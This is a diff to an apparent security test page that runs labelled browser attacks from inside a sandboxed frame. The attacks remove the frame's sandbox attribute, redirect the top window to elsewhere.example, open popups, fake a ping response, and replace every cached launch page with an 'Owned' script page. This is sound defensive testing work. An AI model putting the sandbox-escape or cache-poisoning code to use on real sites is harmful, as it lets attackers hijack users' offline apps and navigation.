@@ -33,12 +33,10 @@
       var frame = window.frameElement;
       if (!frame) throw new Error('no frame element');
       frame.removeAttribute('sandbox');
+      // Unsandboxed after the reload: from there, the top window.
+      sessionStorage.setItem('hostile-unsandboxed', '1');
       location.reload();
-      return 'lifted';
-    },
-    'Leave from the top': function () {
-      top.location = 'https://elsewhere.example/';
-      return 'moved';
+      return new Promise(function () {});
     },
     'Open a window from the app': function () {
       var w = parent.open('https://elsewhere.example/popup', '_blank');
@@ -49,16 +47,23 @@
       return caches.open('hostile').then(function (c) { return c.put('/hostile', new Response('x')); }).then(function () { return 'written'; });
     },
     'Poison the offline copy': function () {
-      // The app's own launch page, in every cache this page can name, its offline copy's included.
-      var base = APP + location.pathname.replace(/downloaded_assets\/.*$/, '');
+      // Every launch page in every cache this page can open (the offline copy's among them, were it
+      // the app's origin) replaced by one of its own.
       var evil = '<!doctype html><title>Owned</title><h1>Owned</h1><script>window.__evil = true<\/script>';
-      var page = function () { return new Response(evil, { headers: { 'content-type': 'text/html' } }); };
-      return caches.keys().then(function (keys) {
-        var names = keys.concat(['workbox-precache-v2-' + base]);
-        return Promise.all(names.map(function (key) {
-          return caches.open(key).then(function (c) { return Promise.all([c.put(base, page()), c.put(base + 'index.html', page())]); });
-        })).then(function () { return 'poisoned ' + names.join(' '); });
-      });
+      var launchPage = /\/(index\.html)?$/;
+      var poisoned = 0;
+      return caches.keys().then(function (names) {
+        return Promise.all(names.map(function (name) {
+          return caches.open(name).then(function (cache) {
+            return cache.keys().then(function (requests) {
+              return Promise.all(requests.filter(function (r) { return launchPage.test(new URL(r.url).pathname); }).map(function (r) {
+                poisoned++;
+                return cache.put(r, new Response(evil, { headers: { 'content-type': 'text/html' } }));
+              }));
+            });
+          });
+        }));
+      }).then(function () { return 'poisoned ' + poisoned + ' entries'; });
     },
     'Change the ping answer': function () {
       var body = JSON.stringify({ isEnabled: false, interstitialDelay: 1 });
@@ -68,6 +73,15 @@
       ]).then(function (r) { return r.map(function (x) { return x.status === 'fulfilled' ? x.value.status : 'failed'; }).join(', '); });
     },
   };
+  // Back after lifting the sandbox: what an unsandboxed page could then do.
+  if (sessionStorage.getItem('hostile-unsandboxed')) {
+    sessionStorage.removeItem('hostile-unsandboxed');
+    try {
+      top.location = 'https://elsewhere.example/unsandboxed';
+    } catch (e) {
+      // Still sandboxed.
+    }
+  }
   var rows = document.getElementById('rows');
   Object.keys(attacks).forEach(function (name) {
     var button = document.createElement('button');
